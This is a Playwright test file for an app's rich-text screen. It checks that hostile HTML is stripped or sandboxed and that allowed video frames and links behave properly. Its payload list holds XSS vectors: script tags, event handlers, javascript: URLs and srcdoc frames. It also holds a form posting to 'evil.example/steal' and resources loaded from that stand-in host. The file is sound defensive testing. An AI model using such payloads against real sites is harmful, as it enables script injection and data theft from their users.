import AxeBuilder from '@axe-core/playwright';
import { expect, test, type Page } from '@playwright/test';
import { activityScreen, openActivity } from './support/activity';
import { expectOpensOutside, leftToThePhone, nothingWithin } from './support/browser';
import { activity } from './support/data';
import { startApp } from './support/service';

// A player of a host that the app allows; its page is answered by the test.
const PLAYER_HOST = 'www.youtube-nocookie.com';
const VIDEO = `https://${PLAYER_HOST}/embed/42`;

/** Shows a description on the activity screen; the kept frame's host answers a small page. */
async function showTexte(page: Page, texte: string) {
  // Filled by the listener for as long as the page lives, so a test can read it after its own taps
  // and see what they requested.
  const hosts = new Set<string>();
  page.on('request', (request) => hosts.add(new URL(request.url()).host));
  const pwned: string[] = [];
  // Once a listener is set, Playwright no longer closes dialogs by itself; one left open would
  // block the page and the test with it.
  page.on('dialog', (dialog) => {
    pwned.push(`dialog: ${dialog.message()}`);
    void dialog.dismiss();
  });
  page.on('pageerror', (error) => pwned.push(`error: ${error.message}`));
  await page
    .context()
    .route(`https://${PLAYER_HOST}/**`, (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>lecteur</p>' }),
    );
  await startApp(page, { '/ws/appli/activite/101': { json: activity({ texte }) } });
  await openActivity(page, 101);
  const body = activityScreen(page).locator('rich-text');
  // The closing words stand after the markup under test; seeing them keeps the checks for absence
  // from passing on a body not yet drawn.
  await expect(body.getByText('Fin du texte')).toBeVisible();
  return { body, hosts, pwned };
}

test.describe('rich text', () => {
  const payloads = [
    { name: 'a script', html: '<script>window.__pwned = "script"</script>' },
    { name: 'an event handler', html: '<img src="x" onerror="window.__pwned = \'onerror\'">' },
    {
      name: 'a handler on a box',
      html: '<details open ontoggle="window.__pwned = \'toggle\'"><summary>s</summary></details>',
    },
    {
      name: 'a javascript: link',
      html: '<a href="javascript:window.__pwned = \'link\'">Cliquez ici</a>',
      click: 'Cliquez ici',
    },
    { name: 'srcdoc', html: '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>' },
    { name: 'an http: frame', html: '<iframe src="http://insecure.example/player"></iframe>' },
    { name: 'a javascript: frame', html: '<iframe src="javascript:parent.__pwned = \'frame\'"></iframe>' },
    {
      name: 'SVG',
      html: '<svg><script>window.__pwned = "svg"</script><a href="javascript:window.__pwned = \'svg\'"><text y="20">SVG</text></a></svg>',
    },
    {
      name: 'a form',
      html: '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button>Envoyer le formulaire</button></form>',
      click: 'Envoyer le formulaire',
    },
    {
      name: 'a refresh',
      html: '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned = \'meta\'">',
    },
    {
      name: 'styles',
      html: '<style>body { background: url("https://evil.example/bg.png") }</style><link rel="stylesheet" href="https://evil.example/a.css">',
    },
    {
      name: 'a plugin',
      html: '<object data="https://evil.example/a.swf"></object><embed src="https://evil.example/b.swf">',
    },
    { name: 'a very wide frame', html: `<iframe src="${VIDEO}" width="3000" height="3000"></iframe>` },
  ];

  for (const { name, html, click } of payloads) {
    test(`${name}: nothing runs, nothing unexpected is requested, the app stays`, async ({
      page,
      baseURL,
    }) => {
      const { body, hosts, pwned } = await showTexte(page, `<p>Début</p>${html}<p>Fin du texte</p>`);
      if (click)
        await body
          .getByText(click)
          .click({ timeout: 2000 })
          .catch(() => undefined);
      await nothingWithin(page, 300);
      expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
      expect(pwned).toEqual([]);
      const allowed = new Set([new URL(baseURL!).host, PLAYER_HOST]);
      expect([...hosts].filter((host) => !allowed.has(host))).toEqual([]);
      expect(new URL(page.url()).pathname).toBe('/');
      await expect(activityScreen(page).locator('h1')).toHaveText('Ouverture');
      await expect(
        body.locator('script, style, form, input, button, object, embed, svg, iframe[srcdoc]'),
      ).toHaveCount(0);
    });
  }

  test('a kept https: frame stays within the column at 16:9, sandboxed', async ({ page }) => {
    const { body } = await showTexte(
      page,
      `<iframe src="${VIDEO}" width="3000" height="200"></iframe><p>Fin du texte</p>`,
    );
    const frame = body.locator('iframe');
    await frame.scrollIntoViewIfNeeded();
    const column = (await body.boundingBox())!;
    const box = (await frame.boundingBox())!;
    expect(box.x).toBeGreaterThanOrEqual(column.x - 0.5);
    expect(box.x + box.width).toBeLessThanOrEqual(column.x + column.width + 0.5);
    expect(box.width).toBeGreaterThan(200);
    expect(box.height).toBeCloseTo((box.width * 9) / 16, 0);
    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-presentation');
    await expect(frame).toHaveAttribute('allow', 'fullscreen; picture-in-picture');
    await expect(frame).toHaveAttribute('referrerpolicy', 'strict-origin-when-cross-origin');
    await expect(frame).toHaveAttribute('loading', 'lazy');
    // Allowed by the page's policy too: the player's page is drawn.
    await expect(page.frameLocator('activite-page rich-text iframe').getByText('lecteur')).toBeVisible();
    // Nothing scrolls sideways.
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(
      await page.evaluate(() => window.innerWidth),
    );
  });

  test('a kept player is named for screen readers, by its own title or else "Vidéo"', async ({ page }) => {
    const { body } = await showTexte(
      page,
      `<iframe src="${VIDEO}"></iframe><iframe src="${VIDEO}?t=2" title="La nuit électro en images"></iframe><p>Fin du texte</p>`,
    );
    await expect(body.locator('iframe')).toHaveCount(2);
    await expect(body.getByTitle('Vidéo', { exact: true })).toHaveCount(1);
    await expect(body.getByTitle('La nuit électro en images')).toHaveCount(1);
    const { passes, violations } = await new AxeBuilder({ page }).withRules(['frame-title']).analyze();
    expect(violations).toEqual([]);
    expect(passes.map((rule) => rule.id)).toEqual(['frame-title']);
  });

  test("a frame from a host not on the list is dropped; its address stays as a link to the phone's browser", async ({
    page,
    context,
  }) => {
    const login = 'https://evil.example/connexion';
    await context.route('https://evil.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>faux formulaire</p>' }),
    );
    const { body, hosts } = await showTexte(
      page,
      `<iframe src="${login}" title="Connectez-vous" frameborder="0" style="border:0"></iframe><p>Fin du texte</p>`,
    );
    await expect(body.locator('iframe')).toHaveCount(0);
    const link = body.getByRole('link', { name: 'Connectez-vous' });
    await expect(link).toHaveAttribute('href', login);
    // Nothing of that host is drawn in the app: only the tap opens it, outside.
    expect(hosts.has('evil.example')).toBe(false);
    await expectOpensOutside(page, link);
    expect(new URL(page.url()).pathname).toBe('/');
  });

  test("a link opens in the phone's browser and the app stays where it was", async ({ page, context }) => {
    await context.route('https://elor.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>billetterie</p>' }),
    );
    const { body } = await showTexte(
      page,
      '<p><a href="https://elor.example/billets">Réserver</a></p><p>Fin du texte</p>',
    );
    const [opened] = await Promise.all([context.waitForEvent('page'), body.getByText('Réserver').click()]);
    expect(opened.url()).toBe('https://elor.example/billets');
    expect(new URL(page.url()).pathname).toBe('/');
    await expect(activityScreen(page).locator('h1')).toHaveText('Ouverture');
  });

  test('a number to call and an address to write to are left to the phone, no browser page opened', async ({
    page,
  }) => {
    const { body } = await showTexte(
      page,
      '<p>Accueil : <a href="tel:+33199004217">01 99 00 42 17</a>, ' +
        '<a href="mailto:accueil@elor.example">accueil@elor.example</a></p><p>Fin du texte</p>',
    );
    for (const name of ['01 99 00 42 17', 'accueil@elor.example']) {
      expect(await leftToThePhone(page, body.getByRole('link', { name }))).toBe(true);
    }
    await expect(activityScreen(page).locator('h1')).toHaveText('Ouverture');
  });
});
